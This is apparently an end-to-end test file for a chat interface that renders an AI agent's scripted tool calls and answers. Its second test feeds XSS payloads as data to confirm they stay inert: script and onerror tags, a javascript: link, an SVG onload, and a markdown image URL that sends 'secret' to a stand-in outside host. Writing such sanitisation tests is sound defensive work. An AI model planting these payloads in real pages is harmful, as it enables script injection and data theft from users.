import { existsSync, readdirSync, readFileSync, writeFileSync } from "node:fs";
import { join } from "node:path";
import { seriousAccessibilityFaults } from "@test/support/accessibility";
import type { Step } from "@test/support/engine-script";
import { expect, test } from "vitest";
import { openChat } from "../composer/open-chat";

const WORK: Step[] = [
  { think: "Where is it rounded?" },
  {
    tool: { name: "read", args: { path: "deposit.ts" }, result: "const a = 1;\nconst b = 2;", hold: "read" },
  },
  { tool: { name: "grep", args: { pattern: "round" }, result: "no match" } },
  { say: "It is in `deposit.ts`." },
];

test.for(["oru", "quon"] as const)(
  "a turn of %s streams, folds, is announced once and leads to its file",
  async (kind) => {
    const { page, pageErrors, engine, box, button, project, home, messages, showTechnicalDetails } =
      await openChat({ kind, script: { turns: [{ steps: WORK }] } });
    writeFileSync(join(project, "deposit.ts"), "");
    const thread = page.getByRole("log");
    const spoken = page.locator("[role=log] ~ [aria-live=polite]");
    await box.fill("Why?");
    await box.press("Enter");
    await expect.poll(() => thread.innerText()).toMatch(/Read file\s+Running/);
    expect(await spoken.textContent()).toBe("");

    engine.release("read");
    await button("Read a file, searched a query").click();
    await expect.poll(() => spoken.textContent()).toBe("It is in deposit.ts.");
    await button("const a = 1;").click();
    await thread.locator(".syntax-keyword").first().waitFor();
    expect(await thread.innerText()).not.toContain("Where is it");
    expect(await seriousAccessibilityFaults(page)).toEqual([]);

    await showTechnicalDetails();
    await thread.getByText("Where is it rounded?").waitFor();
    await button(/^Diff viewer/).click();
    // Opening, it narrows the chat, which would carry the link away from under the click.
    await page.getByRole("region", { name: "Diff Viewer" }).waitFor();
    await thread.getByRole("link", { name: "deposit.ts" }).click();
    await page.locator("[data-side-pane]").getByText("deposit.ts").waitFor();
    expect(await button("Collapse").count()).toBe(1);

    await thread.getByRole("article").first().getByLabel("Export").click();
    const downloads = join(home, "Downloads");
    const exported = () =>
      (existsSync(downloads) ? readdirSync(downloads) : []).map((name) =>
        readFileSync(join(downloads, name), "utf8"),
      );
    await expect.poll(exported).toEqual(["Why?"]);
    await button("Retry").dblclick();
    await expect.poll(() => messages("prompt")).toEqual(["Why?", "Why?"]);
    await button("Send message").waitFor();
    expect(messages("steer")).toEqual([]);
    expect(pageErrors).toEqual([]);
  },
);

test("hostile text stays text, and fetches nothing", async () => {
  const attack = '<img src=x onerror="window.owned=1"><script>window.owned=1</script>';
  const say = [
    attack,
    "![logo](https://outside.test/?q=secret) [press](javascript:window.owned=1)",
    `\`\`\`html\n${attack}\n\`\`\``,
    `\`\`\`constructor\n${attack}\n\`\`\``,
    '```\n<svg xmlns="http://www.w3.org/2000/svg" onload="window.owned=1"><image href="https://outside.test/a"/></svg>\n```',
    '```\n<svg xmlns="http://www.w3.org/2000/svg"><text>Q & A</text></svg>\n```',
    "The end",
  ].join("\n\n");
  const steps: Step[] = [
    { tool: { name: "grep", args: { pattern: attack }, result: attack } },
    { say, chunk: 40 },
  ];
  const { page, pageErrors, box } = await openChat({ script: { turns: [{ steps }] } });
  const requests: string[] = [];
  page.on("request", (request) => request.url().includes("outside.test") && requests.push(request.url()));
  await box.fill(attack);
  await box.press("Enter");

  const thread = page.getByRole("log");
  await thread.locator(":not([data-live-answer]) > [data-scroll-anchor]", { hasText: "The end" }).waitFor();
  await thread.locator(".syntax-tag").first().waitFor();
  await thread.getByText("press").click();
  expect((await thread.textContent())!.split(attack)).toHaveLength(6);
  expect(await thread.locator("img, script").count()).toBe(0);
  expect(await thread.getByTitle("Rendered SVG").getAttribute("sandbox")).toBe("");
  // A drawing that can't be read is shown as it was written.
  expect(await thread.textContent()).toContain("Q & A");
  expect(await page.evaluate(() => "owned" in window)).toBe(false);
  expect([...requests, ...pageErrors]).toEqual([]);
});
